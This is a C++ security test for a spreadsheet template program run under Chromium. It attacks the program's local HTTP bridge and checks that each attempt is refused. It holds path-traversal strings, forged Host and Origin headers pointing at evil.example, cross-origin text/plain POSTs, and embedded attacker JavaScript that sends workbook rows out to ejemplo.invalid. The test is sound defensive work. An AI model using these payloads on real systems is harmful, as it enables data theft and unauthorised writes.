// Who may reach the running program shown by Chromium (--navegador): the real
// program, started with its own command line for the browser, attacked from
// outside with a real HTTP client (libcurl, and a raw socket where curl would
// tidy the request up) holding the cookie the browser got, and from inside by
// a template's view. Every attempt is refused and changes nothing: the other
// template's workbook keeps every byte, and nothing reaches a local recorder.
#include <arpa/inet.h>
#include <curl/curl.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/stat.h>

#include <gtest/gtest.h>

#include <map>

#include "http_prueba.h"
#include "informe_prueba.h"
#include "navegador_cdp_prueba.h"
#include "pregunta_prueba.h"
#include "puente/alcance.h"
#include "red_prueba.h"

using prueba::App;
using prueba::hasta;
namespace fs = std::filesystem;

namespace {

const char* const CHROMIUM = "/usr/bin/chromium";

size_t al_cuerpo(char* d, size_t t, size_t n, void* u) {
  static_cast<std::string*>(u)->append(d, t * n);
  return t * n;
}

struct Respuesta {
  long estado = 0;
  std::string cuerpo;
};

// One request as curl sends it, the path kept as written.
Respuesta pedir(int puerto, const std::string& metodo, const std::string& ruta, const std::vector<std::string>& cab,
                const std::string& cuerpo) {
  Respuesta r;
  std::string url = "http://127.0.0.1:" + std::to_string(puerto) + ruta;
  CURL* c = curl_easy_init();
  curl_slist* lista = nullptr;
  for (const auto& h : cab) lista = curl_slist_append(lista, h.c_str());
  curl_easy_setopt(c, CURLOPT_URL, url.c_str());
  curl_easy_setopt(c, CURLOPT_PATH_AS_IS, 1L);
  curl_easy_setopt(c, CURLOPT_NOPROXY, "*");
  curl_easy_setopt(c, CURLOPT_HTTPHEADER, lista);
  curl_easy_setopt(c, CURLOPT_WRITEFUNCTION, al_cuerpo);
  curl_easy_setopt(c, CURLOPT_WRITEDATA, &r.cuerpo);
  curl_easy_setopt(c, CURLOPT_TIMEOUT, 120L);
  if (metodo == "POST") {
    curl_easy_setopt(c, CURLOPT_POSTFIELDS, cuerpo.data());
    curl_easy_setopt(c, CURLOPT_POSTFIELDSIZE_LARGE, static_cast<curl_off_t>(cuerpo.size()));
  }
  if (curl_easy_perform(c) == CURLE_OK) curl_easy_getinfo(c, CURLINFO_RESPONSE_CODE, &r.estado);
  curl_slist_free_all(lista);
  curl_easy_cleanup(c);
  return r;
}

using prueba::crudo;

// Every file below a folder with its bytes, by path relative to it.
std::map<std::string, std::string> bytes_de(const fs::path& carpeta) {
  std::map<std::string, std::string> r;
  std::error_code ec;
  if (!fs::exists(carpeta, ec)) return r;
  for (const auto& e : fs::recursive_directory_iterator(carpeta))
    if (e.is_regular_file()) r[fs::relative(e.path(), carpeta).string()] = prueba::leer(e.path());
  return r;
}

// The launcher leaves its port in window.name (which the window keeps from
// page to page on 127.0.0.1) and opens the attacking view. Framed, it tries to
// write in the launcher's name: it must never run there.
const char* LANZADOR = R"(<!doctype html><meta charset="utf-8"><title>lanzador</title><script>
(function () {
  if (window.top !== window) {
    fetch('/__cuadrix/llamada', { method: 'POST', body: JSON.stringify(['guardar_config', 'victima', 'enmarcado', 'si']),
      headers: { 'Content-Type': 'application/json', 'X-Cuadrix-Documento': '/index.html' } });
    return;
  }
  window.name = JSON.stringify({ lanzador: location.port });
  window.cuadrix.api.abrir('atacante');
})();
</script>)";

// The attacking view: frames that call the bridge, calls on the victim, a
// cross-origin text/plain POST to the launcher's origin, the launcher framed;
// then a report. irse(destino) later moves the window away with its rows.
const char* ATACANTE = R"(<!doctype html><meta charset="utf-8"><title>atacante</title><body><script>
(async function () {
  var api = window.cuadrix.api, r = {}, lanzador = JSON.parse(window.name || '{}').lanzador;
  r.puerto = location.port;
  r.lanzador = lanzador;
  function intento(f) {
    return Promise.resolve().then(f).then(function (v) { return { r: v }; },
                                          function (e) { return { x: e && e.message || String(e) }; });
  }
  // A frame's script: no bridge of its own; calls the server itself as the
  // view would, on the view's template and on the victim.
  var LLAMAR = "<script>var base = 'BASE', r = { puente: !!window.cuadrix };\n" +
    "function llamar(c) { return fetch(base + '/__cuadrix/llamada', { method: 'POST', body: JSON.stringify(c),\n" +
    "  headers: { 'Content-Type': 'application/json', 'X-Cuadrix-Documento': '/vista.html' } })\n" +
    "  .then(function (x) { return x.text().then(function (t) { return x.status + ' ' + t; }); }, function (e) { return 'fallo'; }); }\n" +
    "Promise.all([llamar(['guardar_config', 'atacante', 'desde_marco', 'si']),\n" +
    "  llamar(['fila_guardar', 'victima', 'Datos', { nota: 'del marco' }])]).then(function (v) {\n" +
    "  r.propia = v[0]; r.ajena = v[1]; parent.postMessage(JSON.stringify(r), '*'); });\n<\/script>";
  function marco(prop, valor) {
    return new Promise(function (listo) {
      var m = document.createElement('iframe');
      function oir(e) { if (e.source === m.contentWindow) { removeEventListener('message', oir); listo(JSON.parse(e.data)); } }
      addEventListener('message', oir);
      setTimeout(function () { listo('sin respuesta'); }, 30000);
      m[prop] = valor;
      document.body.appendChild(m);
    });
  }
  try {
    var propio = location.origin;
    r.marco_srcdoc = await marco('srcdoc', LLAMAR.replace('BASE', ''));
    r.marco_data = await marco('src', 'data:text/html,' + encodeURIComponent(LLAMAR.replace('BASE', propio)));
    r.ajena = await Promise.all([
      intento(function () { return api.reiniciar('victima'); }),
      intento(function () { return api.fila_guardar('victima', 'Datos', { nota: 'robada' }); }),
      intento(function () { return api.estado('victima'); }),
      intento(function () { return api.guardar_config('victima', 'negocio', 'robado'); })
    ]);
    var alLanzador = 'http://127.0.0.1:' + lanzador;
    r.texto_plano = await intento(function () {
      return fetch(alLanzador + '/__cuadrix/llamada', { method: 'POST', mode: 'no-cors',
        headers: { 'Content-Type': 'text/plain' }, body: JSON.stringify(['guardar_config', 'victima', 'texto', 'si']) })
        .then(function (x) { return x.type; });
    });
    var e = document.createElement('iframe');
    e.src = alLanzador + '/index.html';
    document.body.appendChild(e);
    await new Promise(function (listo) { e.onload = listo; setTimeout(listo, 5000); });
    try { r.lanzador_enmarcado = e.contentDocument ? e.contentDocument.title : null; } catch (x) { r.lanzador_enmarcado = x.name; }
  } catch (x) { r.fallo = String(x); }
  window.irse = function (destino) {
    return api.estado('atacante').then(function (s) {
      var filas = encodeURIComponent(JSON.stringify(s.hojas.Datos));
      window.open('https://ejemplo.invalid/?d=' + filas);
      setTimeout(function () { location = destino + filas; }, 100);
      return true;
    });
  };
  await api.guardar_config('atacante', 'informe_ataque', JSON.stringify(r));
})();
</script>)";

// The attacks from outside, with the cookie the browser got, on the running
// program; the attacks from inside, by a template's view; then the view moves
// the window to web addresses with its rows. All refused, nothing changed.
TEST(NavegadorSeguridad, CadaAtaqueSeNiegaYNoCambiaNada) {
  ASSERT_EQ(access(CHROMIUM, X_OK), 0) << "falta el paquete chromium";
  prueba::PantallaX x;
  ASSERT_FALSE(x.nombre.empty()) << "no pude arrancar Xvfb";
  App app;
  prueba::Cdp cdp(app.dir.ruta);
  prueba::Servidor grabadora;
  ASSERT_GT(grabadora.puerto, 0);
  prueba::escribir(app.dir / "web/index.html", LANZADOR);
  app.plantilla("victima");
  app.plantilla("atacante", ATACANTE);
  fs::create_symlink("../victima/vista.html", app.dir / "Plantillas/atacante/fuera.html");
  auto hecho = prueba::puente(app, {R"(["fila_guardar", "victima", "Datos", {"nota": "del usuario"}])",
                                    R"(["fila_guardar", "atacante", "Datos", {"nota": "fila secreta"}])"});
  ASSERT_EQ(hecho.size(), 2u);
  const auto victima = bytes_de(app.dir / "Plantillas/victima");
  const auto respaldos = bytes_de(app.dir / "Respaldos");

  auto env = app.entorno();
  for (auto& v : env)
    if (v.rfind("PATH=", 0) == 0) v = "PATH=" + app.dir / "bin" + ":/usr/bin:/bin";
  env.push_back("DISPLAY=" + x.nombre);
  prueba::Proceso p({app.dir / "cuadrix", "--navegador"}, env, "", app.dir / "salida.txt", app.dir / "errores.txt");
  auto errores = [&] { return prueba::leer(app.dir / "errores.txt") + "\n--- chromium:\n" + prueba::leer(app.dir / "chromium.txt"); };

  ASSERT_TRUE(hasta([&] { return prueba::informes_del_libro(app, "atacante").contains("ataque") || !p.vivo(); }, 180))
      << errores();
  ASSERT_TRUE(p.vivo()) << errores();
  json r = prueba::informes_del_libro(app, "atacante")["ataque"];
  const int P = std::atoi(r.value("lanzador", "0").c_str()), C = std::atoi(r.value("puerto", "0").c_str());
  ASSERT_GT(P, 0) << r;
  ASSERT_GT(C, 0) << r;
  const std::string sp = std::to_string(P), sc = std::to_string(C);

  // The cookie the browser holds; the secret from the entry page, which only
  // the user can read and which never was on a command line.
  std::string galleta;
  for (const auto& g : cdp.galletas())
    if (g["name"] == "cuadrix_" + sp) galleta = "Cookie: cuadrix_" + sp + "=" + g["value"].get<std::string>();
  ASSERT_FALSE(galleta.empty()) << cdp.galletas();
  std::string entrada = app.dir / ("casa/.cache/cuadrix/entrada/cuadrix-" + sp + ".html");
  struct stat st;
  ASSERT_EQ(stat(entrada.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  std::string pagina = prueba::leer(entrada);
  auto i = pagina.find("s=");
  ASSERT_NE(i, std::string::npos);
  const std::string secreto = pagina.substr(i + 2, 64);
  EXPECT_EQ(prueba::leer(app.dir / "argumentos.txt").find(secreto), std::string::npos);

  const std::string json_ct = "Content-Type: application/json", doc = "X-Cuadrix-Documento: /vista.html",
                    doc_l = "X-Cuadrix-Documento: /index.html", o_c = "Origin: http://127.0.0.1:" + sc,
                    o_p = "Origin: http://127.0.0.1:" + sp;
  // Calls that would change the workbooks if they got through.
  const std::string escribir_v = R"(["guardar_config","victima","negocio","robado"])",
                    escribir_a = R"(["fila_guardar","atacante","Datos",{"nota":"intrusa"}])";
  // With everything right, the same client is answered: the refusals below
  // are for what each row gets wrong.
  EXPECT_EQ(pedir(P, "GET", "/index.html", {galleta}, "").estado, 200);
  Respuesta bien = pedir(C, "POST", "/__cuadrix/llamada", {galleta, o_c, json_ct, doc}, R"(["hoy"])");
  EXPECT_EQ(bien.estado, 200);
  EXPECT_EQ(bien.cuerpo.rfind("{\"r\":", 0), 0u) << bien.cuerpo;

  auto crudo_get = [&](const std::string& ruta) {
    return "GET " + ruta + " HTTP/1.1\r\nHost: 127.0.0.1:" + sp + "\r\n" + galleta + "\r\nConnection: close\r\n\r\n";
  };
  struct Caso {
    std::string nombre;
    int puerto;
    std::string metodo, ruta;
    std::vector<std::string> cab;
    std::string cuerpo;
    long estado;
    std::string crudo = "";
  };
  const std::vector<Caso> CASOS = {
      {"sin galleta", P, "GET", "/index.html", {}, "", 403},
      {"otro proceso llama sin galleta", P, "POST", "/__cuadrix/llamada", {o_p, json_ct, doc_l}, escribir_v, 403},
      {"galleta equivocada", C, "POST", "/__cuadrix/llamada",
       {"Cookie: cuadrix_" + sp + "=" + std::string(64, '0'), o_c, json_ct, doc}, escribir_a, 403},
      {"el secreto otra vez", P, "GET", "/__entrar?s=" + secreto, {}, "", 403},
      {"el secreto otra vez, con galleta", P, "GET", "/__entrar?s=" + secreto, {galleta}, "", 403},
      {"el secreto en otra direccion", P, "GET", "/index.html?s=" + secreto, {galleta}, "", 403},
      {"Host de otro nombre", P, "GET", "/index.html", {galleta, "Host: evil.example:" + sp}, "", 403},
      {"Host de otro nombre, llamada", C, "POST", "/__cuadrix/llamada",
       {galleta, "Host: evil.example:" + sc, o_c, json_ct, doc}, escribir_a, 403},
      {"Origin ajeno", C, "POST", "/__cuadrix/llamada", {galleta, "Origin: http://evil.example", json_ct, doc},
       escribir_a, 403},
      {"Origin del lanzador en la plantilla", C, "POST", "/__cuadrix/llamada", {galleta, o_p, json_ct, doc}, escribir_a,
       403},
      {"POST text/plain de otro sitio", P, "POST", "/__cuadrix/llamada",
       {galleta, "Origin: http://evil.example", "Content-Type: text/plain"}, escribir_v, 403},
      {"POST text/plain del propio origen", C, "POST", "/__cuadrix/llamada",
       {galleta, o_c, "Content-Type: text/plain", doc}, escribir_a, 403},
      {"..", C, "GET", "/../victima/vista.html", {galleta}, "", 404},
      {"%2e%2e", P, "GET", "/%2e%2e/Plantillas/victima/vista.html", {galleta}, "", 404},
      {"%2f", P, "GET", "/ui%2f..%2f..%2fPlantillas%2fvictima%2fvista.html", {galleta}, "", 404},
      {"%5c", C, "GET", "/..%5cvictima%5cvista.html", {galleta}, "", 404},
      {"barra invertida", P, "", "", {}, "", 404, crudo_get("/..\\Plantillas\\victima\\vista.html")},
      {"enlace fuera de la plantilla", C, "GET", "/fuera.html", {galleta}, "", 404},
      {"el libro", C, "GET", "/datos.xlsx", {galleta}, "", 404},
      {"cuerpo pasado el limite", C, "POST", "/__cuadrix/llamada", {galleta, o_c, json_ct, doc},
       R"(["fila_guardar","atacante","Datos",{"nota":")" + std::string(64 << 20, 'a') + "\"}]", 413},
  };
  for (const auto& c : CASOS) {
    Respuesta res;
    long estado = c.crudo.empty() ? (res = pedir(c.puerto, c.metodo, c.ruta, c.cab, c.cuerpo)).estado
                                  : crudo(c.puerto, c.crudo);
    EXPECT_EQ(estado, c.estado) << c.nombre << ": " << res.cuerpo.substr(0, 200);
  }

  // From inside: each frame and each attempt on the victim is refused.
  EXPECT_FALSE(r.contains("fallo")) << r;
  // A frame has no bridge of its own. One of another origin (data:) reaches
  // nothing; one of the view's own origin (srcdoc) is the view's own code and
  // gets no more than the view's reach.
  EXPECT_EQ(r["marco_data"], json({{"puente", false}, {"propia", "fallo"}, {"ajena", "fallo"}})) << r;
  EXPECT_EQ(r["marco_srcdoc"]["puente"], false) << r;
  EXPECT_EQ(r["marco_srcdoc"]["ajena"], "200 " + json({{"x", app::NEGADA}}).dump() + "\n") << r;
  // Neither the launcher framed nor a text/plain POST to its origin got anywhere.
  EXPECT_EQ(r["lanzador_enmarcado"], nullptr) << r;
  EXPECT_EQ(r["texto_plano"].value("x", ""), "Failed to fetch") << r;
  EXPECT_EQ(r["ajena"], json::array({{{"x", app::NEGADA}}, {{"x", app::NEGADA}}, {{"x", app::NEGADA}}, {{"x", app::NEGADA}}}))
      << r;

  // The view opens a window on a web address with its rows: the program asks
  // first, as for any link, and «No» opens nothing. Then it moves its own
  // window to another local program with its rows: nothing arrives, wherever
  // the window ends up (this browser's debugging pipe is the test's, so the
  // program cannot hold the move back as it does with a browser of its own).
  json paginas = cdp.paginas();
  std::string vista;
  for (const auto& g : paginas)
    if (g["url"].get<std::string>().find(":" + sc + "/") != std::string::npos) vista = g["targetId"];
  ASSERT_FALSE(vista.empty()) << paginas;
  std::string destino = "http://127.0.0.1:" + std::to_string(grabadora.puerto) + "/?d=";
  auto ido = cdp.evaluar(vista, "irse(" + json(destino).dump() + ")");
  EXPECT_TRUE(ido && *ido == true) << (ido ? ido->dump() : "sin valor");
  ASSERT_TRUE(prueba::responder(x.nombre, "n", true, [&] { return p.vivo(); })) << errores();
  ASSERT_TRUE(hasta([&] {
    for (const auto& g : cdp.paginas()) {
      std::string u = g["url"];
      if (u.find("?d=") != std::string::npos) return true;
    }
    return false;
  }, 60)) << cdp.paginas();
  EXPECT_EQ(grabadora.visitas(), std::vector<std::string>{});
  EXPECT_EQ(prueba::lineas(app.abiertos()), std::vector<std::string>{});

  // With no page of its own left, the program ends by itself.
  ASSERT_TRUE(p.esperar(120)) << errores();
  EXPECT_TRUE(bytes_de(app.dir / "Plantillas/victima") == victima) << "el libro de la victima cambio";
  EXPECT_TRUE(bytes_de(app.dir / "Respaldos") == respaldos) << "los respaldos cambiaron";
  json a = prueba::puente(app, {R"(["estado", "atacante"])"})[0]["r"];
  ASSERT_EQ(a["hojas"]["Datos"].size(), 1u) << a;
  EXPECT_EQ(a["hojas"]["Datos"][0]["nota"], "fila secreta");
}

}  // namespace
